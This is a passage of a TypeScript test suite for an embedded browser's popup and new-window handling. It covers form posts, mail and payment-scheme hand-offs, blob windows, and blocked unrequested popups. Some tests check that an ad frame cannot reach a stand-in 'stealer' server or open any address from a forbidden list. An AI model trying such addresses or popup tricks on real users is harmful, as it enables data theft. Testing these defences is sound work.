    await waitFor(
      "the page to see the next key",
      async () => {
        await window.key("x");
        return app.evaluate("window.record?.keys ?? null") as Promise<string[] | null>;
      },
      // A page of the site's other than the home page records nothing.
      (keys) => keys === null || keys.includes("x"),
    );
    const { targetInfos } = await app.page.send("Target.getTargets");
    const pages = targetInfos.filter(
      (info) => info.type === "page" && info.targetId !== app.page.targetId,
    );
    return {
      windows: await desktop.engineWindows(),
      pages: pages.length + 1,
      // A window the engine opened for the page and never sent anywhere stays, hidden and
      // blank, for the page to send it somewhere yet; none holds anything.
      shown: pages.map((info) => info.url).filter((url) => url !== "" && url !== "about:blank"),
      covered: window.covered(),
    };
  }

  const requestsOf = (path: string) =>
    site.seen.filter((request) => request.path === path).map((r) => `${r.method} ${r.body}`);

  const ways: [string, number, string, string, string[]][] = [
    // name, row clicked, address presented and shown, path the site got, what it got there
    ["a form that posts to a new window", 0, "/posted", "/posted", ["POST note=kept+body"]],
    ["a form that gets a new window", 1, "/got?q=1", "/got?q=1", ["GET "]],
    ["a blank window the page sends somewhere later", 2, "/later", "/later", ["GET "]],
  ];
  for (const [name, index, shown, path, received] of ways)
    it(`shows ${name} in the one view, as the page asked for it`, async () => {
      const from = await atHome();
      const before = requestsOf(path).length;
      await window.click(90, row(index));
      await app.waitForLog(`Page finished loading: ${site.origin}${shown}`);
      const after = await settled();
      assert.deepEqual(presentedSince(app, from), [`${site.origin}${shown}`]);
      assert.deepEqual(requestsOf(path).slice(before), received);
      assert.deepEqual([after.windows, after.pages, after.covered], [[window.id], 1, []]);
    });

  it("presents a plain-HTTP link to another host once, as the page asked for it", async () => {
    const from = await atHome();
    await window.click(90, row(4));
    await app.waitForLog(`Page finished loading: ${other}/next`);
    const after = await settled();
    assert.deepEqual(presentedSince(app, from), [`${other}/next`]);
    assert.deepEqual([after.windows, after.pages, after.covered], [[window.id], 1, []]);
  });

  it("hands a mail link to the desktop's handler through the delegate, and nothing opens", async () => {
    const from = await atHome();
    const calls = externalApps.calls.length;
    await window.click(90, row(3));
    const address = "mailto:orders@site.example?subject=Order";
    await waitFor(
      "the hand-off",
      () => externalApps.calls.slice(calls),
      (made) => made.length === 2,
    );
    const after = await settled();
    assert.deepEqual(externalApps.calls.slice(calls), [`canOpen ${address}`, `open ${address}`]);
    assert.deepEqual(presentedSince(app, from), [address]);
    assert.deepEqual([after.windows, after.pages, after.covered], [[window.id], 1, []]);
  });

  it("opens nothing for a window the page asks for without the user's activation, and shows no notice of the engine's", async () => {
    // A click of an earlier test would still count as the user's activation for a few seconds.
    const from = await atHome(true);
    await app.evaluate(
      "setTimeout(() => record.messages.push('unasked ' + (open('/unasked') === null)), 100), undefined",
    );
    await waitFor(
      "the page's attempt",
      () => app.evaluate("record.messages") as Promise<string[]>,
      (messages) => messages.includes("unasked true"),
    );
    const after = await settled();
    assert.deepEqual(presentedSince(app, from), []);
    assert.deepEqual(requestsOf("/unasked"), []);
    assert.deepEqual([after.windows, after.pages, after.covered], [[window.id], 1, []]);
  });

  it("hands a window for a payment address to the payment hand-off only, as a link is", async () => {
    const from = await atHome();
    const calls = externalApps.calls.length;
    const address = "alipays://platformapi/startapp?from=window";
    await window.click(90, row(6));
    await waitFor(
      "the hand-off",
      () => externalApps.calls.slice(calls),
      (made) => made.length === 2,
    );
    const after = await settled();
    assert.deepEqual(externalApps.calls.slice(calls), [`canOpen ${address}`, `open ${address}`]);
    assert.deepEqual(presentedSince(app, from), [address]);
    assert.deepEqual([after.windows, after.pages, after.covered], [[window.id], 1, []]);
  });

  it("shows a window for a blob the page made itself in the one view", async () => {
    const from = await atHome();
    await window.click(90, row(7));
    const [address] = await waitFor(
      "the blob's presentation",
      () => presentedSince(app, from),
      (presented) => presented.length > 0,
    );
    assert.match(address ?? "", new RegExp(`^blob:${site.origin}/[0-9a-f-]{36}$`));
    await app.waitForLog(`Page finished loading: ${address}`);
    const after = await settled();
    assert.equal(await app.evaluate("document.body.textContent"), "receipt");
    assert.deepEqual([after.windows, after.pages, after.covered], [[window.id], 1, []]);
  });

  it("lets a sandboxed frame without popups open nothing, of any scheme, from a timer", async () => {
    const from = await atHome();
    await app.evaluate(`document.getElementById("ad").src = ${JSON.stringify(`${other}/ad`)}`);
    await waitFor(
      "the ad's attempts",
      () => app.evaluate("record.messages") as Promise<string[]>,
      (messages) => messages.includes("ad done"),
    );
    const after = await settled();
    assert.deepEqual(presentedSince(app, from), []);
    assert.equal(stealer.hits(), 0, "the ad's server was reached");
    assert.deepEqual([after.windows, after.pages, after.covered], [[window.id], 1, []]);
    assert.equal(await app.evaluate("location.href"), `${site.origin}/`);
  });

  for (const [index, address] of forbidden(stealerAddress).entries())
    it(`never shows ${address.slice(0, 40)} from a frame allowed popups, clicked`, async () => {
      const from = await atHome();
      const messages = () => app.evaluate("record.messages") as Promise<string[]>;
      // Each test names its address to the frame: none depends on what earlier ones clicked.
      await waitFor(
        "the ad to take its address",
        async () => {
          await app.evaluate(
            `document.getElementById("ad-click").contentWindow.postMessage(${index}, "*")`,
          );
          return messages();
        },
        (seen) => seen.includes(`ad next ${index}`),
      );
      // A click lost on a busy machine is given again after a while, as a person would.
      let clickedAt = 0;
      await waitFor(
        "the ad's click",
        async () => {
          if (Date.now() - clickedAt > 5_000) {
            await window.click(90, row(5));
            clickedAt = Date.now();
          }
          return messages();
        },
        (seen) => seen.includes(`ad click ${index}`),
        30_000,
      );
      const after = await settled();
      assert.deepEqual(presentedSince(app, from), []);
      assert.equal(stealer.hits(), 0, "the ad's server was reached");
      assert.deepEqual([after.windows, after.shown, after.covered], [[window.id], [], []]);
      assert.equal(await app.evaluate("location.href"), `${site.origin}/`);
    });
});
